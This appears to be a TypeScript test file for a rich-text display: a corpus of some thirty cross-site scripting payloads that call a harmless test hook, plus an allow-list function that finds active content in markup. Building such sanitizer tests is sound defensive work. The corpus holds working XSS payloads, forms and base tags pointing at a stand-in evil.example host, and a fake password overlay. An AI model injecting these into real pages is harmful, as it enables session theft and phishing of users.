/** Attacks on the rich-text display, and a detector of what would be active in the markup shown. */

/** Each payload calls window.__xss() if it ever gets to run. */
export const XSS_CORPUS: ReadonlyArray<[attack: string, markup: string]> = [
  ['script tag', 'Hallo<script>window.__xss()</script>'],
  ['script split by broken markup', '<<script>script>window.__xss()<</script>/script>'],
  ['unclosed script', '<script>window.__xss()'],
  ['image error handler', '<img src="x" onerror="window.__xss()">'],
  ['handler on formatting', '<b onmouseover="window.__xss()" onclick="window.__xss()">fett</b>'],
  ['autofocus handler', '<input autofocus onfocus="window.__xss()">'],
  ['toggle handler', '<details open ontoggle="window.__xss()"><summary>x</summary></details>'],
  ['javascript link', '<a href="javascript:window.__xss()">Link</a>'],
  ['disguised javascript link', '<a href=" JaVaScRiPt:window.__xss()">Link</a>'],
  ['entity-encoded javascript link', '<a href="&#106;avascript:window.__xss()">Link</a>'],
  ['data link', '<a href="data:text/html,&lt;script&gt;window.__xss()&lt;/script&gt;">Link</a>'],
  ['svg onload', '<svg onload="window.__xss()"><circle r="5"/></svg>'],
  ['svg script', '<svg><script>window.__xss()</script></svg>'],
  ['svg javascript link', '<svg><a xlink:href="javascript:window.__xss()"><text y="10">x</text></a></svg>'],
  [
    'svg animate to javascript',
    '<svg><a><animate attributeName="href" to="javascript:window.__xss()"/><text>x</text></a></svg>',
  ],
  ['math confusion', '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss()">'],
  ['noscript confusion', '<noscript><p title="</noscript><img src=x onerror=window.__xss()>">'],
  ['iframe to javascript', '<iframe src="javascript:window.__xss()"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>'],
  ['object', '<object data="javascript:window.__xss()"></object><embed src="javascript:window.__xss()">'],
  [
    'form',
    '<form action="https://evil.example/"><input name="pin"><button formaction="javascript:window.__xss()">Senden</button></form>',
  ],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss()">'],
  ['base tag', '<base href="https://evil.example/"><a href="https://ok.example/">x</a>'],
  [
    'fixed overlay',
    '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999">Bitte Passwort eingeben</p>',
  ],
  ['style sheet', '<style>body{display:none}</style>Text'],
  ['app classes', '<div class="ion-page" id="main">übernommen</div>'],
  ['attribute break-out', '"><script>window.__xss()</script>'],
  ['attribute break-out with handler', `'"><img src=x onerror=window.__xss()>`],
  ['dialog', '<img src=x onerror=alert(document.domain)>'],
  ['entity-encoded markup', '&lt;img src=x onerror=window.__xss()&gt;'],
  ['style with script url', '<span style="background:url(javascript:window.__xss())">x</span>'],
  ['broken nesting', '<b>fett <i>kursiv <a href="https://ok.example/" onclick="window.__xss()">Link</b> Rest'],
];

/** What in `markup` could run, load, submit or leave its box once shown; empty when nothing. */
export function findActiveContent(markup: string): string[] {
  // An allow list, so an element nobody thought of is reported rather than missed. It sits inside
  // the function because the Chromium test sends the function's source to the page, where module
  // constants don't exist. A tag newly allowed in `unsafe` has to be added here too, or its use is
  // reported.
  const INERT =
    /^(a|abbr|b|blockquote|br|code|del|em|h[1-6]|hr|i|ins|li|mark|ol|p|pre|s|small|span|strong|sub|sup|u|ul)$/;
  // A template's content belongs to an inert document: parsing the attack there loads no image and
  // runs no handler, yet builds the elements the browser would.
  const template = document.createElement('template');
  template.innerHTML = markup;
  const found: string[] = [];
  // The search doesn't enter the content of a nested template, but that template is itself
  // reported as an element off the list.
  for (const element of Array.from(template.content.querySelectorAll('*'))) {
    // The attributes are still examined after this, so `<img src=x onerror=...>` yields three
    // entries: `<img>`, `img[src]` and `img[onerror]`.
    if (!INERT.test(element.localName)) found.push(`<${element.localName}>`);
    for (const { name, value } of Array.from(element.attributes)) {
      if (name === 'href') {
        // The parser has already decoded the value, so "&#106;avascript:" is seen as
        // "javascript:". Relative addresses and leading spaces fail the pattern as well.
        if (!/^(https?:|mailto:|tel:)/i.test(value)) found.push(`href="${value}"`);
      } else if (!['title', 'target', 'rel'].includes(name)) {
        // `target` and `rel` pass because `unsafe` adds them to outside links. Anything else is
        // reported, including `style`, `class`, `id` and `xlink:href`, whose name is not plain
        // `href`.
        found.push(`${element.localName}[${name}]`);
      }
    }
  }
  return found;
}
